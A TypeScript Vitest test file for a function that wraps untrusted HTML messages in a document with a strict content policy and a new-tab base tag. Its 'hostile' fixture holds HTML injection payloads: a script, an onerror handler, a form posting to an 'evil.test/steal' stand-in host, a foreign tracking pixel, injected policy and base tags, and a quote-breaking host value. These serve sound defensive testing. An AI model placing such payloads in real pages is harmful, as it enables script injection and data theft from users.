// @vitest-environment jsdom
import { describe, expect, it } from 'vitest';
import { noticeContentPolicy, noticeDocument } from './notice_document';

const imageHost = 'https://images.kesto.test';

/**
 * One message with everything that could try to change the document around it: a script, an event
 * handler, a form, a foreign picture, a policy and a base of its own, and end tags that close the
 * page early.
 */
const hostile = [
  '<p>Offer</p>',
  '<script>parent.postMessage("ran", "*")</script>',
  '<img src="x" onerror="parent.postMessage(1, \'*\')">',
  '<form action="https://evil.test/steal" method="post"><input name="q"><button>Send</button></form>',
  '<img src="https://evil.test/pixel.png">',
  '<meta http-equiv="Content-Security-Policy" content="img-src *">',
  '<base target="_self" href="https://evil.test/">',
  '</head></html><iframe src="https://evil.test/"></iframe>',
].join('');

function parse(html: string): Document {
  // Parsing shows where each element really lands, in the head or in the body, which a search of
  // the raw text could not. DOMParser does not run the scripts it parses.
  return new DOMParser().parseFromString(noticeDocument(html, imageHost), 'text/html');
}

describe('noticeDocument', () => {
  it('opens its head with the policy and the new-tab base, ahead of anything the message holds', () => {
    const doc = parse(hostile);
    // Taken by position, so the order charset, policy, base is itself part of the check; the
    // viewport and style elements that follow are left out.
    const [charset, policy, base] = [...doc.head.children];
    expect(charset.getAttribute('charset')).toBe('utf-8');
    expect(policy.getAttribute('http-equiv')).toBe('Content-Security-Policy');
    expect(policy.getAttribute('content')).toBe(
      "default-src 'none'; style-src 'unsafe-inline'; img-src https://images.kesto.test",
    );
    expect(base.outerHTML).toBe('<base target="_blank">');
    // The message's own policy, base, script and form land in the body, where no policy is read
    // and the first base already gave the target.
    expect(doc.head.querySelectorAll('meta[http-equiv], base, script')).toHaveLength(2);
    // querySelector gives the first match in document order, and the message's base has a target
    // too, so this would fail if that one came ahead.
    expect(doc.querySelector('base[target]')).toBe(base);
    // The script and the form are still there: noticeDocument does not filter the message, and
    // leaves it to the policy and the frame's sandbox to limit what they can do.
    expect(doc.body.querySelector('script')).not.toBeNull();
    expect(doc.body.querySelector('form')).not.toBeNull();
  });

  it('keeps the message as it is, in the body', () => {
    expect(parse('<p style="color:red">كل العروض</p>').body.innerHTML).toBe(
      '<p style="color:red">كل العروض</p>',
    );
  });

  // In the fourth row the path /a;b,c first gains its closing slash, then has both separators
  // encoded, giving /a%3Bb%2Cc/. The last two rows fail in different places: "images" does not
  // parse as a URL, while the script address parses but has the wrong scheme.
  it.each([
    ['an origin', 'http://localhost:4173', 'http://localhost:4173'],
    ['an origin with a slash', 'https://images.kesto.test/', 'https://images.kesto.test'],
    ['a base path, as a prefix', 'https://cdn.kesto.test/images', 'https://cdn.kesto.test/images/'],
    ['separators in the path', 'https://cdn.kesto.test/a;b,c', 'https://cdn.kesto.test/a%3Bb%2Cc/'],
    ['no address', 'images', "'none'"],
    ['another scheme', 'javascript:alert(1)', "'none'"],
  ])('takes pictures of the image host only: %s', (_case, host, source) => {
    expect(noticeContentPolicy(host)).toBe(
      `default-src 'none'; style-src 'unsafe-inline'; img-src ${source}`,
    );
  });

  it('escapes the policy into its attribute', () => {
    // The URL parser already percent-encodes the quote and the angle brackets in the path, so the
    // check below compares only the start of the picture source.
    const doc = new DOMParser().parseFromString(noticeDocument('', 'https://h.test/"><script>'), 'text/html');
    expect(doc.head.querySelector('script')).toBeNull();
    expect(doc.head.querySelector('meta[http-equiv]')?.getAttribute('content')).toContain(
      'img-src https://h.test/',
    );
  });
});
